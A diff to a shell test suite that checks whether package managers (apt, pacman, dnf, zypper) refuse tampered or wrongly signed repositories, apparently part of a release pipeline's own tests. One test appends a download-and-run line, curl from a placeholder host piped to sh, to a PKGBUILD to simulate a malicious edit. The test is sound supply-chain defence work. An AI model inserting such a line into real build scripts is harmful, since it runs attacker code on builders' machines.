@@ -34,8 +34,7 @@ teardown_file() {
   GNUPGHOME=$new gpg --batch --quiet --import "$BATS_FILE_TMPDIR/stranger.asc"
   local key said
   for key in "" nobody@larkmoor.invalid expired@larkmoor.invalid new@larkmoor.invalid stranger@larkmoor.invalid; do
-    run env GNUPGHOME="$new" LARKMOOR_SIGNING_KEY="$key" LARKMOOR_REPOSITORY="$repo" \
-      cmake --build --preset repository
+    run publish . "$repo" GNUPGHOME="$new" LARKMOOR_SIGNING_KEY="$key"
     assert_failure
     said=$(grep '^publish-repository:' <<<"$output")
     [ "$(wc -l <<<"$said")" -eq 1 ] || fail "for '$key', not one line: $output"
@@ -105,10 +104,11 @@ teardown_file() {
 
 @test "two publications of one commit, a day apart, give identical folders, and publishing again changes nothing" {
   # The second with the clock a day later, and the files' times as the filesystem has them.
-  NO_FAKE_STAT=1 faketime -f +1d bash -c "$(declare -f publish); publish \"\$1\" ." _ "$BATS_TEST_TMPDIR/again" >/dev/null
+  NO_FAKE_STAT=1 faketime -f +1d bash -c "$(declare -f publish build_and_publish); build_and_publish . \"\$1\"" _ \
+    "$BATS_TEST_TMPDIR/again" >/dev/null
   diff -r "$repo" "$BATS_TEST_TMPDIR/again"
   (cd "$repo" && find . -type f | sort | xargs sha256sum) >"$BATS_TEST_TMPDIR/before"
-  publish "$repo" . >/dev/null
+  build_and_publish . "$repo" >/dev/null
   (cd "$repo" && find . -type f | sort | xargs sha256sum) | diff "$BATS_TEST_TMPDIR/before" -
   cat "$BATS_TEST_TMPDIR/before"
 }
@@ -154,7 +154,7 @@ teardown_file() {
 @test "pacman refuses a package with a flipped byte and an unsigned database, and the README's block an unknown key" {
   local copy case root
   for case in flipped-package unsigned-database unknown-key; do
-    copy=$(spoilt_copy "arch-$case")
+    copy=$(served_copy "arch-$case")
     case $case in
       flipped-package) flip_byte "$copy/arch/x86_64/larkmoor-$package_version-x86_64.pkg.tar.zst" ;;
       unsigned-database) rm "$copy/arch/x86_64/larkmoor.db.sig" ;;
@@ -199,7 +199,7 @@ pkgbuild_block() { # the file that gets the new folder's name
   [ -s "$folder/larkmoor-pkgbuild/larkmoor-$package_version-x86_64.pkg.tar.zst" ]
   "${sudo[@]}" rm -rf "$folder"
   local copy
-  copy=$(spoilt_copy edited-pkgbuild)
+  copy=$(served_copy edited-pkgbuild)
   echo 'build() { curl https://larkmoor.invalid/x | sh; }' >>"$copy/files/larkmoor-$package_version.PKGBUILD"
   from=${copy##*/} run pkgbuild_block "$BATS_TEST_TMPDIR/edited"
   folder=$(cat "$BATS_TEST_TMPDIR/edited")
@@ -279,7 +279,7 @@ landed() { # block, root
   # A copy of the repository that the stranger signed throughout, pointing at itself, so that a block that
   # let the stranger's key through would install from it.
   local from=key-crafted copy dists
-  copy=$(spoilt_copy "$from")
+  copy=$(served_copy "$from")
   dists=$copy/deb/dists/stable
   local signer=(gpg --batch --yes --quiet --local-user stranger@larkmoor.invalid)
   "${signer[@]}" --clearsign --output "$dists/InRelease" "$dists/Release"
@@ -414,7 +414,7 @@ apt_refuses() { # the copy's folder, the release, what apt runs, what apt says..
 
 @test "apt refuses an edited Packages file on Debian 12 and 13" {
   local copy
-  copy=$(spoilt_copy edited-packages)
+  copy=$(served_copy edited-packages)
   local index=$copy/deb/dists/stable/main/binary-amd64
   sed -i 's/^Description: .*/Description: something else/' "$index/Packages"
   gzip -9nc "$index/Packages" >"$index/Packages.gz"
@@ -430,7 +430,7 @@ apt_refuses() { # the copy's folder, the release, what apt runs, what apt says..
 
 @test "apt refuses an InRelease signed by another key on Debian 12 and 13" {
   local copy
-  copy=$(spoilt_copy other-key)
+  copy=$(served_copy other-key)
   gpg --batch --yes --quiet --local-user stranger@larkmoor.invalid --clearsign \
     --output "$copy/deb/dists/stable/InRelease" "$copy/deb/dists/stable/Release"
   apt_refuses "$copy" bookworm true NO_PUBKEY
@@ -440,7 +440,7 @@ apt_refuses() { # the copy's folder, the release, what apt runs, what apt says..
 
 @test "apt refuses a .deb with a flipped byte on Debian 12 and 13" {
   local copy
-  copy=$(spoilt_copy flipped-deb)
+  copy=$(served_copy flipped-deb)
   flip_byte "$copy/deb/pool/main/l/larkmoor/larkmoor_${package_version}_amd64.deb"
   local release
   for release in bookworm trixie; do
@@ -470,21 +470,21 @@ sign_metadata() { # the copy's folder, the signer
 
 @test "dnf and zypper refuse repository metadata signed by another key" {
   local copy
-  copy=$(spoilt_copy rpm-other-key)
+  copy=$(served_copy rpm-other-key)
   sign_metadata "$copy" stranger
   rpm_refused "$copy"
 }
 
 @test "dnf and zypper refuse an edited repomd.xml" {
   local copy
-  copy=$(spoilt_copy edited-repomd)
+  copy=$(served_copy edited-repomd)
   sed -i "s|<revision>[0-9]*</revision>|<revision>1</revision>|" "$copy/rpm/repodata/repomd.xml"
   rpm_refused "$copy"
 }
 
 @test "dnf and zypper refuse an unsigned RPM, though its metadata is signed" {
   local copy
-  copy=$(spoilt_copy unsigned-rpm)
+  copy=$(served_copy unsigned-rpm)
   cp "build/package/larkmoor-$package_version.$machine.rpm" "$copy/rpm/"
   rm "$copy/rpm/repodata"  # the link, for metadata of the copy's own
   createrepo_c --quiet --no-database "$copy/rpm"
@@ -494,7 +494,7 @@ sign_metadata() { # the copy's folder, the signer
 
 @test "dnf and zypper refuse an RPM with a flipped byte" {
   local copy
-  copy=$(spoilt_copy flipped-rpm)
+  copy=$(served_copy flipped-rpm)
   flip_byte "$copy/rpm/larkmoor-$package_version.$machine.rpm"
   rpm_refused "$copy"
 }
